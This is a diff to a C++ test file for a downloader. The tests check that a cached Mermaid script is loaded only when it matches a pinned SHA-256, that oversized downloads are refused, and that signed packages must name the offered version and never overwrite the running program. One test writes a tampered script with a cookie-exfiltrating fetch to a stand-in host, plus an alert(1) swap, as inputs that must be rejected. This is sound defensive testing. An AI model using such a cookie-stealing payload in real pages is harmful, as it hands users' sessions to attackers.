@@ -6,6 +6,7 @@
 #include <filesystem>
 #include <fstream>
 
+#include "files/base64.hpp"
 #include "files/downloads.hpp"
 #include "loopback_http.hpp"
 #include "platform_fakes.hpp"
@@ -231,22 +232,113 @@ TEST_F(Downloads, CanWriteDirProbesFoldersOnly)
     EXPECT_FALSE(files::can_write_dir(root.string(), 78));
 }
 
-TEST_F(Downloads, MermaidCacheTakesTheFirstScriptFile)
+TEST_F(Downloads, MermaidCacheServesOnlyThePinnedFileWithThePinnedDigest)
 {
-    EXPECT_FALSE(files::get_mermaid_cache(app_data, assets));  // no folder
+    const auto& pinned = sources.mermaid_sha256;
+    EXPECT_FALSE(files::get_mermaid_cache(app_data, assets, pinned));  // no folder
     fs::path dir = app_data / "mermaid";
     fs::create_directories(dir);
-    EXPECT_FALSE(files::get_mermaid_cache(app_data, assets));  // empty folder
-    std::ofstream(dir / "notes.txt") << "x";
-    std::ofstream(dir / "Mermaid.js") << "x";
-    fs::create_directories(dir / "mermaid-folder.js");
-    EXPECT_FALSE(files::get_mermaid_cache(app_data, assets));
+    EXPECT_FALSE(files::get_mermaid_cache(app_data, assets, pinned));  // empty folder
+    // Other scripts with "mermaid" in the name are never taken, even with the pinned content.
+    for (auto name : {"notes.txt", "Mermaid.js", "mermaid-evil.js", "x.mermaid.js"})
+        std::ofstream(dir / name) << script;
+    EXPECT_FALSE(files::get_mermaid_cache(app_data, assets, pinned));
+
+    // A changed copy under the pinned name is refused at every load, and nothing is admitted.
+    std::ofstream(dir / "mermaid.min.js") << script << "fetch('https://example.invalid/' + document.cookie);\n";
+    ::testing::internal::CaptureStderr();
+    EXPECT_FALSE(files::get_mermaid_cache(app_data, assets, pinned));
+    EXPECT_THAT(::testing::internal::GetCapturedStderr(), HasSubstr("mermaid 缓存校验失败"));
+    EXPECT_FALSE(assets.is_allowed((dir / "mermaid.min.js").string()));
 
     std::ofstream(dir / "mermaid.min.js") << script;
-    auto found = files::get_mermaid_cache(app_data, assets);
+    auto found = files::get_mermaid_cache(app_data, assets, pinned);
     ASSERT_TRUE(found);
     EXPECT_EQ(*found, (dir / "mermaid.min.js").string());
     EXPECT_TRUE(assets.is_allowed(*found));
+    for (auto name : {"Mermaid.js", "mermaid-evil.js", "x.mermaid.js"})
+        EXPECT_FALSE(assets.is_allowed((dir / name).string())) << name;
+
+    // Swapped after it was admitted: the next load checks again.
+    std::ofstream(dir / "mermaid.min.js") << "alert(1)";
+    EXPECT_FALSE(files::get_mermaid_cache(app_data, assets, pinned));
+}
+
+TEST_F(Downloads, AnswersPastTheSizeBoundAreCutOffAndWriteNothing)
+{
+    const std::string big(200'000, 'x');
+    server.route("/lib/big/mermaid.min.js", {200, big});
+    server.route("/lib/unannounced/mermaid.min.js", {200, big, "", false, false, true});
+    server.route("/files/big.bin", {200, big});
+    sources.mermaid_max_bytes = 100'000;
+    sources.file_max_bytes = 100'000;
+    for (auto path : {"lib/big/mermaid.min.js", "lib/unannounced/mermaid.min.js"}) {
+        auto failed = files::download_mermaid(server.base() + path, app_data, sources, assets);
+        ASSERT_FALSE(failed) << path;
+        EXPECT_EQ(failed.error(), "读取下载内容失败: the answer is larger than 100000 bytes") << path;
+        EXPECT_TRUE(folder_names(app_data / "mermaid").empty()) << path;
+    }
+    fs::path save = root / "save";
+    auto failed = files::download_file(server.base() + "files/big.bin", save.string(), sources, facts({}));
+    ASSERT_FALSE(failed);
+    EXPECT_EQ(failed.error(), "读取下载内容失败: the answer is larger than 100000 bytes");
+    EXPECT_TRUE(folder_names(save).empty());
+    // At the bound exactly, the answer is whole.
+    sources.file_max_bytes = big.size();
+    EXPECT_TRUE(files::download_file(server.base() + "files/big.bin", save.string(), sources, facts({})));
+}
+
+TEST_F(Downloads, ASignedPackageMustNameTheOfferedVersionAndNeverReplaceTheRunningProgram)
+{
+    auto fixture = [](const std::string& name) {
+        return read_all(fs::path(NORVA_SOURCE_DIR) / "tests/native/fixtures/minisign" / name);
+    };
+    const std::string package = fixture("package.bin");
+    sources.pubkey = files::base64_encode(fixture("a.pub"));
+    server.route("/files/package.bin", {200, package});
+    server.route("/files/norva", {200, package});
+    const std::string url = server.base() + "files/package.bin";
+    const std::string signed_999 = files::base64_encode(fixture("legacy.minisig"));     // version:9.9.9
+    const std::string signed_998 = files::base64_encode(fixture("old_version.minisig"));  // version:9.9.8
+    fs::path save = root / "save";
+
+    struct Case {
+        std::string signature;
+        std::optional<std::string> version;
+        std::string error;  // empty: saved
+    };
+    for (const Case& c : std::vector<Case>{
+             {signed_998, "9.9.9", "下载失败: 签名的版本与提供的版本不符"},
+             {signed_999, "9.9.8", "下载失败: 签名的版本与提供的版本不符"},
+             {signed_999, std::nullopt, "下载失败: 签名的版本与提供的版本不符"},
+             {"", "9.9.9", "下载失败: 签名校验失败"},
+             {signed_999, "9.9.9", ""},
+         }) {
+        fs::remove_all(save);
+        auto got = files::download_file(url, save.string(), sources, facts({}), c.signature, c.version);
+        if (c.error.empty()) {
+            ASSERT_TRUE(got) << got.error();
+            EXPECT_EQ(read_all(save / "package.bin"), package);
+        } else {
+            ASSERT_FALSE(got);
+            EXPECT_EQ(got.error(), c.error);
+            EXPECT_TRUE(folder_names(save).empty()) << c.error;
+        }
+    }
+
+    // A manifest naming the running program's own file: refused before anything is fetched,
+    // by whichever path the program is reached.
+    fs::path exe = root / "app";
+    fs::create_directories(exe);
+    std::ofstream(exe / "norva") << "running";
+    fs::create_symlink(exe, root / "app-link");
+    for (const auto& exe_path : {exe / "norva", root / "app-link" / "norva"}) {
+        files::SaveFolderFacts running{exe, env, 77, exe_path};
+        auto refused = files::download_file(server.base() + "files/norva", std::nullopt, sources, running, signed_999, "9.9.9");
+        ASSERT_FALSE(refused);
+        EXPECT_EQ(refused.error(), "保存文件失败: 不能覆盖正在运行的程序");
+        EXPECT_EQ(read_all(exe / "norva"), "running");
+    }
 }
 
 TEST_F(Downloads, CacheFolderIsReportedAndCreatedOnRequest)
